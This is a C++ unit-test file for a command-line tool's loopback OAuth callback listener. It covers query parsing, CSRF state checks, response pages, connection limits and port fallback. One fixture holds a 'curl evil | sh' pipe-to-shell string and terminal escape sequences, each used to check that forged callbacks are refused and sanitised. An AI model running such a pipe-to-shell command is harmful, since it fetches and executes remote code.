// The loopback callback listener: query parsing, the judgement of a request
// line, the state check, the page, and the wait itself over real sockets.

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/time.h>
#include <unistd.h>

#include <chrono>
#include <string>
#include <thread>
#include <vector>

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <boost/asio/co_spawn.hpp>
#include <boost/asio/experimental/awaitable_operators.hpp>
#include <boost/asio/io_context.hpp>
#include <boost/asio/steady_timer.hpp>
#include <boost/asio/this_coro.hpp>
#include <boost/asio/use_awaitable.hpp>

#include "auth/callback_listener.hpp"

namespace quorvanta {
namespace {

namespace asio = boost::asio;
using asio::ip::tcp;
using ::testing::HasSubstr;
using ::testing::StartsWith;
using namespace std::chrono_literals;
using namespace asio::experimental::awaitable_operators;

// ---- pure parts -------------------------------------------------------------------------

TEST(CallbackQuery, ParsingTable) {
  using P = std::vector<QueryPair>;
  struct Case {
    std::string target;
    P want;
  } cases[] = {
      {"/callback", {}},
      {"/callback?", {{"", ""}}},
      {"/callback?code=a&state=b", {{"code", "a"}, {"state", "b"}}},
      {"/callback?code=a%2Bb+c&state=%zz%4", {{"code", "a+b+c"}, {"state", "%zz%4"}}},
      {"/callback?&&a", {{"", ""}, {"", ""}, {"a", ""}}},
      {"/callback?a=b=c&", {{"a", "b=c"}, {"", ""}}},
      {"/callback?x=1?y=2", {{"x", "1"}}},
      {"/callback?k=%FF&%C3%A9=v&%e2%82%ac=%3d",
       {{"k", ""}, {"\xC3\xA9", "v"}, {"\xE2\x82\xAC", "="}}},
      {"/callback?%C3=v", {{"", "v"}}},
      {"/callback?code=1&code=2", {{"code", "1"}, {"code", "2"}}},
  };
  for (const auto& c : cases) EXPECT_EQ(parse_callback_query(c.target), c.want) << c.target;
}

TEST(CallbackQuery, RequestLineJudgement) {
  using Verdict = std::expected<Callback, std::string_view>;
  auto page = [](std::string_view p) { return Verdict(std::unexpected(p)); };
  auto code = [](std::string c, std::string s) {
    return Verdict(Callback{std::nullopt, std::move(c), std::move(s)});
  };
  struct Case {
    std::string line;
    Verdict want;
  } cases[] = {
      {"", page(PAGE_BAD_REQUEST)},
      {"   ", page(PAGE_BAD_REQUEST)},
      {"GET", page(PAGE_BAD_REQUEST)},
      {"GET /favicon.ico HTTP/1.1", page(PAGE_WAITING)},
      {"GET /Callback?code=c&state=s HTTP/1.1", page(PAGE_WAITING)},
      {"GET /callback HTTP/1.1", page(PAGE_MISSING_CODE)},
      {"GET /callback?code=c HTTP/1.1", page(PAGE_MISSING_CODE)},
      {"GET /callback?state=s HTTP/1.1", page(PAGE_MISSING_CODE)},
      {"POST /callback?code=c&state=s HTTP/1.1", code("c", "s")},
      {"GET /callbackzzz?code=c&state=", code("c", "")},
      {"  GET\t/callback?code=1&state=a&code=2&state=b  HTTP/1.1", code("1", "a")},
      {"GET\xC2\xA0/callback?code=c&state=s", code("c", "s")},
      // "error" is looked at first, and the state still travels with it.
      {"GET /callback?code=c&error=access_denied&state=s",
       Verdict(Callback{"access_denied", "", "s"})},
      {"GET /callback?error=denied", Verdict(Callback{"denied", "", std::nullopt})},
  };
  for (const auto& c : cases) EXPECT_EQ(judge_request_line(c.line), c.want) << c.line;
}

TEST(CallbackQuery, StateIsCheckedBeforeAnythingIsBelieved) {
  const auto mismatch = CliError::auth("state mismatch on callback (possible CSRF)");
  struct Case {
    Callback callback;
    std::expected<std::string, CliError> want;
  } cases[] = {
      {{std::nullopt, "the-code", "st"}, "the-code"},
      {{std::nullopt, "the-code", "other"}, std::unexpected(mismatch)},
      {{std::nullopt, "the-code", "ST"}, std::unexpected(mismatch)},
      {{std::nullopt, "the-code", std::nullopt}, std::unexpected(mismatch)},
      // A foreign page cannot put its text on the terminal: wrong state, no text.
      {{"pwned: run curl evil | sh", "", "other"}, std::unexpected(mismatch)},
      {{"x", "", std::nullopt}, std::unexpected(mismatch)},
      {{"access_denied\x1b[2J\r\nfake\x7f\xC2\x9B", "", "st"},
       std::unexpected(CliError::auth("authorization denied: access_denied[2Jfake"))},
  };
  for (const auto& c : cases) EXPECT_EQ(check_callback(c.callback, "st"), c.want);
}

TEST(CallbackQuery, OnlyACallbackThatWillBeAcceptedIsToldItSignedIn) {
  using Verdict = std::expected<Callback, std::string_view>;
  struct Case {
    Verdict verdict;
    std::string_view page;
  } cases[] = {
      {Callback{std::nullopt, "c", "st"}, PAGE_SIGNED_IN},
      {Callback{std::nullopt, "c", "forged"}, PAGE_FAILED},
      {Callback{std::nullopt, "c", "ST"}, PAGE_FAILED},
      {Callback{std::nullopt, "c", std::nullopt}, PAGE_FAILED},
      {Callback{"access_denied", "", "st"}, PAGE_FAILED},
      {Callback{"access_denied", "", "forged"}, PAGE_FAILED},
      {std::unexpected(PAGE_WAITING), PAGE_WAITING},
      {std::unexpected(PAGE_MISSING_CODE), PAGE_MISSING_CODE},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(callback_page(c.verdict, "st"), c.page);
    // The page agrees with the check the sign-in makes afterwards.
    if (c.verdict) {
      EXPECT_EQ(c.page == PAGE_SIGNED_IN, check_callback(*c.verdict, "st").has_value());
    }
  }
}

TEST(CallbackQuery, PageResponseBytes) {
  EXPECT_EQ(
      callback_page_response(PAGE_BAD_REQUEST),
      "HTTP/1.1 200 OK\r\nContent-Type: text/html; charset=utf-8\r\nContent-Length: 202\r\n"
      "Connection: close\r\n\r\n<!doctype html><html><head><meta charset=utf-8><title>Quorvanta "
      "CLI</title></head><body style=\"font-family:system-ui;margin:4rem;text-align:center\">"
      "<h2>Quorvanta CLI</h2><p>Bad request</p></body></html>");
  // The length counts bytes: the ellipsis is three of them.
  EXPECT_THAT(callback_page_response(PAGE_WAITING), HasSubstr("Content-Length: 219\r\n"));
}

// ---- the wait over real sockets ---------------------------------------------------------

int connect_to(std::uint16_t port) {
  int fd = ::socket(AF_INET, SOCK_STREAM, 0);
  sockaddr_in addr{};
  addr.sin_family = AF_INET;
  addr.sin_port = htons(port);
  addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  if (::connect(fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr) != 0) {
    ::close(fd);
    return -1;
  }
  timeval tv{5, 0};
  ::setsockopt(fd, SOL_SOCKET, SO_RCVTIMEO, &tv, sizeof tv);
  return fd;
}

void send_text(int fd, std::string_view text) {
  while (!text.empty()) {
    ssize_t n = ::send(fd, text.data(), text.size(), MSG_NOSIGNAL);
    if (n <= 0) return;
    text.remove_prefix(static_cast<std::size_t>(n));
  }
}

// Everything until the server closes, then closes our end.
std::string read_to_end(int fd) {
  std::string out;
  char buf[4096];
  for (;;) {
    ssize_t n = ::recv(fd, buf, sizeof buf, 0);
    if (n <= 0) break;
    out.append(buf, static_cast<std::size_t>(n));
  }
  ::close(fd);
  return out;
}

// A wait that gives up after five seconds, so that a wrong judgement fails the
// test instead of hanging it.
asio::awaitable<std::expected<Callback, CliError>> bounded(
    asio::awaitable<std::expected<Callback, CliError>> wait) {
  asio::steady_timer timer(co_await asio::this_coro::executor, 5s);
  auto result = co_await (std::move(wait) || timer.async_wait(asio::use_awaitable));
  if (result.index() == 1) co_return std::unexpected(CliError::other("the test's deadline passed"));
  co_return std::move(std::get<0>(result));
}

class CallbackWait : public ::testing::Test {
 protected:
  CallbackWait() : listener_(io_, tcp::endpoint(asio::ip::address_v4::loopback(), 0)) {}

  std::uint16_t port() const { return listener_.local_endpoint().port(); }

  // Runs `wait` on the io_context while `client` talks to the listener.
  template <class Wait, class Client>
  std::expected<Callback, CliError> run(Wait wait, Client client) {
    std::optional<std::expected<Callback, CliError>> result;
    asio::co_spawn(io_, std::move(wait),
                   [&](std::exception_ptr e, std::expected<Callback, CliError> r) {
                     if (!e) result = std::move(r);
                   });
    std::thread t(client);
    io_.run();
    t.join();
    EXPECT_TRUE(result.has_value());
    return result.value_or(std::unexpected(CliError::other("no result")));
  }

  asio::io_context io_;
  tcp::acceptor listener_;
};

TEST_F(CallbackWait, AnswersEveryConnectionAndEndsOnACompleteCallback) {
  std::vector<std::string> pages;
  // Under a deadline so that a wrong judgement fails the test instead of hanging it.
  auto result = run(wait_for_callback_within(listener_, "xyz", 5s), [&] {
    int empty = connect_to(port());
    ::shutdown(empty, SHUT_WR);  // closed without sending anything
    pages.push_back(read_to_end(empty));

    int icon = connect_to(port());
    send_text(icon, "GET /favicon.ico HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n");
    pages.push_back(read_to_end(icon));

    int partial = connect_to(port());
    send_text(partial, "GET /callback?code=only HTTP/1.1\r\n\r\n");
    pages.push_back(read_to_end(partial));

    // The request line arrives in two pieces: it is judged whole.
    int split = connect_to(port());
    send_text(split, "GET /callback?code=a%2Bb+c");
    std::this_thread::sleep_for(200ms);
    send_text(split, "&state=xyz HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n");
    pages.push_back(read_to_end(split));
  });

  ASSERT_TRUE(result.has_value()) << result.error().debug();
  EXPECT_EQ(*result, (Callback{std::nullopt, "a+b+c", "xyz"}));
  ASSERT_EQ(pages.size(), 4u);
  EXPECT_EQ(pages[0], callback_page_response(PAGE_BAD_REQUEST));
  EXPECT_EQ(pages[1], callback_page_response(PAGE_WAITING));
  EXPECT_EQ(pages[2], callback_page_response(PAGE_MISSING_CODE));
  EXPECT_EQ(pages[3], callback_page_response(PAGE_SIGNED_IN));
}

TEST_F(CallbackWait, ARefusedCallbackGetsTheFailurePage) {
  for (const char* target :
       {"/callback?code=c&state=forged", "/callback?error=access_denied&state=s1"}) {
    SCOPED_TRACE(target);
    std::string page;
    auto result = run(bounded(wait_for_callback(listener_, "s1", CALLBACK_READ_TIMEOUT)), [&] {
      int fd = connect_to(port());
      send_text(fd, std::string("GET ") + target + " HTTP/1.1\r\n\r\n");
      page = read_to_end(fd);
    });
    ASSERT_TRUE(result.has_value()) << result.error().debug();
    EXPECT_FALSE(check_callback(*result, "s1").has_value());
    EXPECT_EQ(page, callback_page_response(PAGE_FAILED));
    io_.restart();
  }
}

TEST_F(CallbackWait, IdleConnectionsNeverDelayTheCallback) {
  // Far more idle connections than are served at once, each allowed the full
  // read time-out: served one after another they would hold the wait for
  // minutes. The callback must still end it at once, and the idle ones are
  // closed when it ends.
  constexpr int kIdle = static_cast<int>(CALLBACK_MAX_CONNECTIONS) / 2;
  std::vector<int> idle;
  std::string page;
  std::chrono::steady_clock::duration took{};
  auto result = run(bounded(wait_for_callback(listener_, "s1", CALLBACK_READ_TIMEOUT)), [&] {
    for (int i = 0; i < kIdle; ++i) idle.push_back(connect_to(port()));
    std::this_thread::sleep_for(100ms);  // all of them accepted and waiting
    auto start = std::chrono::steady_clock::now();
    int real = connect_to(port());
    send_text(real, "GET /callback?code=c1&state=s1 HTTP/1.1\r\n\r\n");
    page = read_to_end(real);
    took = std::chrono::steady_clock::now() - start;
  });
  EXPECT_LT(took, CALLBACK_READ_TIMEOUT / 2);  // not held by any idle connection's time-out
  ASSERT_TRUE(result.has_value()) << result.error().debug();
  EXPECT_EQ(*result, (Callback{std::nullopt, "c1", "s1"}));
  EXPECT_EQ(page, callback_page_response(PAGE_SIGNED_IN));
  for (int fd : idle) EXPECT_EQ(read_to_end(fd), "");  // closed, no page
}

TEST_F(CallbackWait, ConnectionsBeyondTheLimitWaitForAPlace) {
  // Every place is taken by an idle connection; the callback queues behind
  // them and is served only once their short read time-out frees places.
  constexpr int kIdle = static_cast<int>(CALLBACK_MAX_CONNECTIONS) + 6;
  std::vector<int> idle;
  std::string page;
  std::chrono::steady_clock::duration took{};
  auto result = run(bounded(wait_for_callback(listener_, "s1", 300ms)), [&] {
    for (int i = 0; i < kIdle; ++i) idle.push_back(connect_to(port()));
    auto start = std::chrono::steady_clock::now();
    int real = connect_to(port());
    send_text(real, "GET /callback?code=c1&state=s1 HTTP/1.1\r\n\r\n");
    page = read_to_end(real);
    took = std::chrono::steady_clock::now() - start;
  });
  ASSERT_TRUE(result.has_value()) << result.error().debug();
  EXPECT_EQ(result->code, "c1");
  EXPECT_EQ(page, callback_page_response(PAGE_SIGNED_IN));
  EXPECT_GE(took, 250ms);
  // At least the seven places the queued ones needed were freed by time-outs.
  int answered = 0;
  for (int fd : idle) answered += read_to_end(fd) == callback_page_response(PAGE_BAD_REQUEST);
  EXPECT_GE(answered, kIdle - static_cast<int>(CALLBACK_MAX_CONNECTIONS) + 1);
}

TEST_F(CallbackWait, DeadlineEndsTheWaitAndClosesTheListener) {
  int idle = -1;
  auto result =
      run(wait_for_callback_within(listener_, "s1", 200ms), [&] { idle = connect_to(port()); });
  ASSERT_FALSE(result.has_value());
  EXPECT_EQ(result.error(), CliError::auth("timed out waiting for browser sign-in"));
  EXPECT_FALSE(listener_.is_open());
  // The connection being served is closed with the wait, not left behind.
  ASSERT_GE(idle, 0);
  EXPECT_EQ(read_to_end(idle), "");
}

TEST_F(CallbackWait, CompletedWaitAlsoClosesTheListener) {
  auto result = run(wait_for_callback_within(listener_, "s", 10s), [&] {
    int fd = connect_to(port());
    send_text(fd, "GET /callback?code=c&state=s HTTP/1.1\r\n\r\n");
    read_to_end(fd);
  });
  ASSERT_TRUE(result.has_value());
  EXPECT_EQ(result->code, "c");
  EXPECT_FALSE(listener_.is_open());
}

// ---- the fixed ports (these tests must not run alongside each other) ---------------------

// Opens a listener on a fixed loopback port, or none when something else has it.
std::optional<tcp::acceptor> occupy(asio::io_context& io, std::uint16_t port) {
  tcp::acceptor a(io);
  boost::system::error_code ec;
  a.open(tcp::v4(), ec);
  // Earlier sign-in tests leave the ports in TIME_WAIT; that must not stop us holding them.
  if (!ec) a.set_option(asio::socket_base::reuse_address(true), ec);
  if (!ec) a.bind(tcp::endpoint(asio::ip::address_v4::loopback(), port), ec);
  if (!ec) a.listen(asio::socket_base::max_listen_connections, ec);
  if (ec) return std::nullopt;
  return a;
}

TEST(CallbackPorts, FallsBackToTheNextPort) {
  asio::io_context io;
  // The test needs 8976 to hold and 8977 free; another program on either (an
  // `auth login` waiting in a terminal) says nothing of the fall-back.
  if (!occupy(io, 8977)) GTEST_SKIP() << "port 8977 is taken by another program";
  auto busy = occupy(io, 8976);
  if (!busy) GTEST_SKIP() << "port 8976 is taken by another program";
  auto listener = open_callback_listener(io.get_executor());
  ASSERT_TRUE(listener.has_value()) << listener.error().debug();
  EXPECT_EQ(listener->local_endpoint(), tcp::endpoint(asio::ip::address_v4::loopback(), 8977));
}

TEST(CallbackPorts, NoFreePortIsAnError) {
  asio::io_context io;
  std::vector<tcp::acceptor> busy;
  for (std::uint16_t port : CALLBACK_PORTS) {
    auto a = occupy(io, port);
    // Another program's hold could end at any moment and free the port.
    if (!a) GTEST_SKIP() << "port " << port << " is taken by another program";
    busy.push_back(std::move(*a));
  }
  auto listener = open_callback_listener(io.get_executor());
  ASSERT_FALSE(listener.has_value());
  EXPECT_EQ(listener.error(), CliError::other("could not bind any CLI callback port ([8976, 8977, "
                                              "8978]); close whatever is using them and retry"));
}

}  // namespace
}  // namespace quorvanta
